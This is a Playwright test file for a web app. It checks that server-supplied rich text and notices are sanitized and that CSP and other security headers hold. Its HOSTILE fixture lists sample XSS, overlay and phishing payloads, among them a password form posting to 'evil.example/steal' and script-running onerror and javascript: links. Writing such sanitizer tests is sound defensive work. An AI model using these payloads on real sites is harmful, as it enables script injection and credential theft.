import type { Page } from '@playwright/test';
import { DEMO_PASSWORD, DEMO_PHONE, expect, openPath, submitPasswordLogin, test, topPage } from './fixtures';
import { picturesSettled, settle, trackRequests } from './support/app';

// Markup a hostile or broken server could put into a rich text: it must neither run, nor
// restyle or cover the app, nor ask for a password and post it elsewhere.
const HOSTILE = [
  '<p id="kept" style="color: rgb(200, 0, 0)">正文</p>',
  '<style>.host-root{display:none} body{background:red}</style>',
  '<div id="overlay" style="position:fixed;inset:0;z-index:99999;background:#fff">盖住整个应用</div>',
  '<div id="var-overlay" style="--p: fixed; position: var(--p); top: 0">变量定位</div>',
  '<p id="pulled" style="margin-top:-900px">上移</p>',
  '<form action="https://evil.example/steal"><input type="password" name="pw"><button>提交</button></form>',
  '<img src="x" onerror="window.__pwned = 1">',
  '<a id="bad" href="javascript:window.__pwned = 2">坏链接</a>',
  '<a id="good" href="https://example.org/ok">好链接</a>',
  '<svg><style>*{display:none}</style></svg>',
].join('');

/** Without a session the app starts on the splash; the password sign-in is one tap from there. */
async function toPasswordLogin(page: Page): Promise<void> {
  await openPath(page, '/pages/login/kaiping');
  await topPage(page).getByRole('button', { name: '登录' }).click();
  await expect(topPage(page).getByPlaceholder('请输入密码')).toBeVisible();
}

async function cspWatch(page: Page): Promise<string[]> {
  const seen: string[] = [];
  page.on('console', (msg) => {
    if (/Content[- ]Security[- ]Policy/i.test(msg.text())) seen.push(msg.text());
  });
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (e) =>
      console.error(`Content-Security-Policy violation: ${e.violatedDirective} ${e.blockedURI}`),
    );
  });
  return seen;
}

test('rich text from the server cannot run, restyle, cover or phish', async ({ page }) => {
  await page.route('**/api/common/getContentByType**', (route) =>
    route.fulfill({
      json: {
        code: 200,
        message: '',
        success: true,
        totalPage: 0,
        data: [{ name: '隐私保护政策', memo: HOSTILE }],
      },
    }),
  );
  await toPasswordLogin(page);
  await topPage(page).locator('[data-test=policy]').click();
  const text = topPage(page).locator('.privacy__text');
  await expect(text.locator('#kept')).toHaveText('正文');
  await expect(text.locator('#kept')).toHaveCSS('color', 'rgb(200, 0, 0)');
  await expect(page.locator('.host-root')).toBeVisible();
  expect(await text.locator('style, form, input, button, svg').count()).toBe(0);
  for (const id of ['#overlay', '#var-overlay'])
    await expect(text.locator(id)).toHaveCSS('position', 'static');
  const pulled = await text.locator('#pulled').evaluate((el) => parseFloat(getComputedStyle(el).marginTop));
  expect(pulled).toBeGreaterThanOrEqual(0);
  await expect(text.locator('#bad')).not.toHaveAttribute('href', /./);
  await expect(text.locator('#good')).toHaveAttribute('href', 'https://example.org/ok');
  expect(await page.evaluate(() => (window as { __pwned?: number }).__pwned)).toBeUndefined();
  // The overlay does not sit over the page's title bar.
  const overlay = await text.locator('#overlay').boundingBox();
  const pageBox = await text.boundingBox();
  expect(overlay && pageBox && overlay.y >= pageBox.y).toBe(true);
});

test('a hostile notice opens as its text, with nothing of it run or drawn over the app', async ({
  page,
  demo,
}) => {
  await page.goto('/');
  await page.getByText('登录', { exact: true }).click();
  await submitPasswordLogin(page, DEMO_PHONE, DEMO_PASSWORD);
  await expect(page).toHaveURL(/#\/pages\/mine\/index/);
  const token = await page.evaluate(
    () => (JSON.parse(localStorage.getItem('token') ?? '{}') as { v?: string }).v,
  );
  // a notice of this test's own: the demo world stays as it was
  const name = `安全测试${Date.now() % 1_000_000}`;
  const memo = `<script>window.__pwned = 3</script>${HOSTILE}`;
  const added = await demo.call<{ id: number }>('POST', '/testing/addNotice', { name, memo }, token);
  expect(added.code).toBe(200);

  await page.locator('.host-tabbar__tab', { hasText: '消息' }).click();
  await topPage(page).locator('.message-row', { hasText: name }).locator('.host-swipe-row__content').click();
  await expect(page).toHaveURL(/newsNotice\/details\?/);
  const text = topPage(page).locator('[data-test=memo]');
  await expect(text.locator('#kept')).toHaveText('正文');
  expect(await text.locator('script, style, form, input, svg').count()).toBe(0);
  const handlers = await text.evaluate((el) =>
    Array.from(el.querySelectorAll('*'))
      .flatMap((e) => Array.from(e.attributes).map((a) => a.name))
      .filter((n) => n.startsWith('on')),
  );
  expect(handlers).toEqual([]);
  await expect(text.locator('#bad')).not.toHaveAttribute('href', /./);
  await expect(text.locator('#good')).toHaveAttribute('href', 'https://example.org/ok');
  await expect(text.locator('#overlay')).toHaveCSS('position', 'static');
  await expect(page.locator('.host-root')).toBeVisible();
  // the broken picture's error event (its handler stripped) has been dispatched
  await picturesSettled(text);
  expect(await page.evaluate(() => (window as { __pwned?: number }).__pwned)).toBeUndefined();
});

test('the served client carries its security headers and runs without a policy violation', async ({
  page,
}) => {
  const seen = await cspWatch(page);
  const requests = trackRequests(page);
  const res = await page.goto('/');
  const headers = res!.headers();
  expect(headers['content-security-policy']).toContain("script-src 'self'");
  expect(headers['x-content-type-options']).toBe('nosniff');
  expect(headers['referrer-policy']).toBe('no-referrer');
  await page.getByText('登录', { exact: true }).click();
  await submitPasswordLogin(page, DEMO_PHONE, DEMO_PASSWORD);
  await expect(page).toHaveURL(/#\/pages\/mine\/index/);
  await expect(topPage(page)).toContainText('张小明');
  // The map tab draws tiles and markers with inline styles.
  await page.locator('.host-tabbar__tab', { hasText: '定位' }).click();
  await expect(page).toHaveURL(/#\/pages\/location\/index/);
  await expect(page.locator('.leaflet-container').first()).toBeVisible();
  // Every other tab too, with its pictures.
  const tabs = page.locator('.host-tabbar__tab');
  for (let i = 0; i < (await tabs.count()); i++) {
    await tabs.nth(i).click();
    await expect(topPage(page)).toBeVisible();
  }
  // Pictures and the live channel start after the first paint: all of it asked for and done
  // (a refused picture is done too) before the violations are counted.
  await settle(page, requests);
  expect(seen).toEqual([]);
});
